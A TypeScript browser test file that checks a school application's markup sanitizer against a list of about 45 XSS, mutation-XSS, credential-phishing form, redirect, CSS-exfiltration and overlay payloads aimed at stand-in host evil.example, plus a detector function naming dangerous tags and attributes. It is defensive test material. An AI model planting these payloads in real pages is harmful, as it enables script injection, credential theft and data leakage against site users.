import type { Page } from 'playwright-core'
import { beforeAll, expect, test } from 'vitest'
import { journey } from './school.ts'

const { workshop } = journey()

let page: Page
beforeAll(async () => {
  page = await workshop('text')
  await page.locator('[data-shown] p').first().waitFor()
  await page.evaluate(`harmIn = ${harmIn}`)
})

/** Shows markup as every screen does, and answers what is harmful in what came of it. */
const harmShown = (markups: string[]) =>
  page.evaluate(async markups => {
    const input = document.querySelector<HTMLTextAreaElement>('textarea[aria-label=Markup]')!
    const place = document.querySelector('[data-shown]')!
    const through: Record<string, string[]> = {}
    for (const [number, markup] of markups.entries()) {
      input.value = `<p>text ${number}.</p>${markup}`
      input.dispatchEvent(new InputEvent('input', { bubbles: true }))
      while (!place.textContent.includes(`text ${number}.`)) await new Promise(requestAnimationFrame)
      const harm = harmIn(place.firstElementChild!)
      if (harm.length) through[markup] = harm
    }
    return through
  }, markups)

/** What in an element could act, or reach beyond its place. */
function harmIn(root: ParentNode) {
  const tags =
    'applet base body dialog embed form frame frameset head html input link math meta noscript object portal script select ' +
    'slot style svg template textarea title'
  const harmless = /^(https?:|mailto:|tel:|data:image\/(png|jpeg|gif|webp)[;,])/
  const found: string[] = []
  for (const element of root.querySelectorAll<HTMLElement>('*')) {
    const { tagName, style } = element
    const tag = tagName.toLowerCase()
    if (tags.split(' ').includes(tag)) found.push(tag)
    if (tag === 'button' && element.getAttribute('type') !== 'button') found.push('button that submits')
    for (const { name, value } of element.attributes) {
      if (/^on|^(action|formaction|srcdoc|srcset|ping|id|name|is|slot|form|popovertarget|autofocus)$/.test(name))
        found.push(name)
      if (/^(href|src|poster|xlink:href)$/.test(name)) {
        const address = new URL(value, 'https://school.example')
        if (!harmless.test(address.href)) found.push(`${name} ${address.protocol}`)
        if (
          tag === 'iframe' &&
          !/^https:\/\/(www\.youtube-nocookie\.com\/embed|player\.vimeo\.com\/video)\//.test(address.href)
        )
          found.push('frame')
        if (tag === 'a' && address.protocol.startsWith('http') && address.host !== 'school.example')
          if (element.getAttribute('target') !== '_blank' || !element.getAttribute('rel')?.includes('noopener'))
            found.push('link in place of the application')
      }
      if (name === 'class' && value !== 'btndel') found.push('class')
      if (name === 'style' && /url|image|expression|@import|--/.test(value)) found.push('style that fetches')
    }
    for (const property of style ?? [])
      if (/^(position|inset|top|left|z-index|transform|translate|opacity|animation|content|cursor)/.test(property))
        found.push(property)
    if (/^-/.test(style?.marginTop ?? '')) found.push('margin')
  }
  return found
}

const attacks = [
  '<script>harm()</script>',
  '<img src=x onerror=harm()>',
  '<img/src="x"/onerror=harm()>',
  '<video><source onerror=harm()></video>',
  '<details open ontoggle=harm()>more</details>',
  '<p onpointerover=harm() onclick=harm()>here</p>',
  '<input autofocus onfocus=harm()>',
  '<a href="javascript:harm()">a</a>',
  '<a href="JaVaScRiPt:harm()">a</a>',
  '<a href=" &#1; java&#9;script&#10;:harm()">a</a>',
  '<a href="&#x6A;&#97;vascript&colon;harm()">a</a>',
  '<a href="vbscript:harm()">a</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5oYXJtKCk8L3NjcmlwdD4=">a</a>',
  '<a href="blob:https://school.example/1">a</a>',
  '<a href="https://evil.example">a</a>',
  '<a href="//evil.example" target="_top" rel="opener">a</a>',
  '<a href="/\\evil.example" target="app">a</a>',
  '<a href="/page" ping="https://evil.example">a</a>',
  '<svg onload=harm()><script>harm()</script></svg>',
  '<svg><a xlink:href="javascript:harm()"><text y="20">a</text></a></svg>',
  '<svg><animate xlink:href=#x attributeName=href values=javascript:harm() /><a id=x>a</a></svg>',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=harm()&gt;">',
  '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=harm() src>">',
  '<noscript><p title="</noscript><img src=x onerror=harm()>">',
  '<template><img src=x onerror=harm()></template>',
  '<form action="https://evil.example">Password <input name="password"><button>Sign in</button></form>',
  '<button formaction="https://evil.example" form="sign-in">Sign in</button>',
  '<textarea name="password"></textarea><select><option>a</select>',
  '<iframe src="https://evil.example"></iframe>',
  '<iframe src="https://www.youtube.com.evil.example/embed/1"></iframe>',
  '<iframe src="https://evil.example/?//www.youtube.com/embed/1"></iframe>',
  '<iframe src="javascript:harm()//www.youtube.com/embed/1"></iframe>',
  '<iframe src="https://www.youtube.com/embed/abcdefghijk" srcdoc="<script>harm()</script>"></iframe>',
  '<iframe src="https://www.youtube.com/redirect?q=https://evil.example"></iframe>',
  '<object data="javascript:harm()"></object><embed src="javascript:harm()">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/a.css"><style>*{display:none}</style>',
  '<p style="position:fixed;inset:0;z-index:9999;background:white">Your session has ended</p>',
  '<p style="background:url(https://evil.example/seen)">a</p>',
  '<p style="--a:url(https://evil.example/seen);background:var(--a)">a</p>',
  '<p style="margin-top:-500px;transform:scale(9)">a</p>',
  '<div class="fixed inset-0 btn btn-primary">Sign in again</div>',
  '<img name="body"><img id="cookie">',
]

test('whatever somebody stored, nothing in it acts or leaves its place', async () => {
  const harmless = await page.evaluate(
    all =>
      all.filter(markup => {
        const inert = document.createElement('template')
        inert.innerHTML = markup
        return !harmIn(inert.content).length
      }),
    attacks,
  )
  expect(harmless, 'what the check itself overlooks').toEqual([])

  expect(await harmShown(attacks)).toEqual({})
})

test('reports keep their tables, colours, alignment and controls', async () => {
  const report =
    '<h3>Fees</h3><table width="900"><caption>Term 1</caption><thead><tr><th colspan="2" align="right">Paid</th></tr></thead>' +
    '<tbody><tr bgcolor="#ffeeee"><td style="color: red; text-align: center; padding: 4px; white-space: nowrap">none</td>' +
    '<td><button class="btn btndel" data-a1="anna,ben">Delete</button></td></tr></tbody></table>'
  expect(await harmShown([report])).toEqual({})
  const looks = await page.locator('[data-shown]').evaluate(element => {
    const look = (selector: string) => getComputedStyle(element.querySelector(selector)!)
    return {
      head: look('th').textAlign,
      row: look('tbody tr').backgroundColor,
      cell: [look('td').color, look('td').textAlign, look('td').paddingTop, look('td').whiteSpace],
      names: element.querySelector<HTMLElement>('.btndel')!.dataset.a1,
    }
  })
  expect(looks).toEqual({
    head: 'right',
    row: 'rgb(255, 238, 238)',
    cell: ['rgb(255, 0, 0)', 'center', '4px', 'nowrap'],
    names: 'anna,ben',
  })
})

test.each(['Marks < 35\nneed a signature', 'If a<b and c>d\nwrite <your name>\n& go on', 'One\nTwo'])(
  'the typed text %j shows as it was typed',
  async typed => {
    await page.getByRole('textbox', { name: 'Markup' }).fill(typed)
    await expect.poll(() => page.locator('[data-shown]').innerText()).toBe(typed)
  },
)
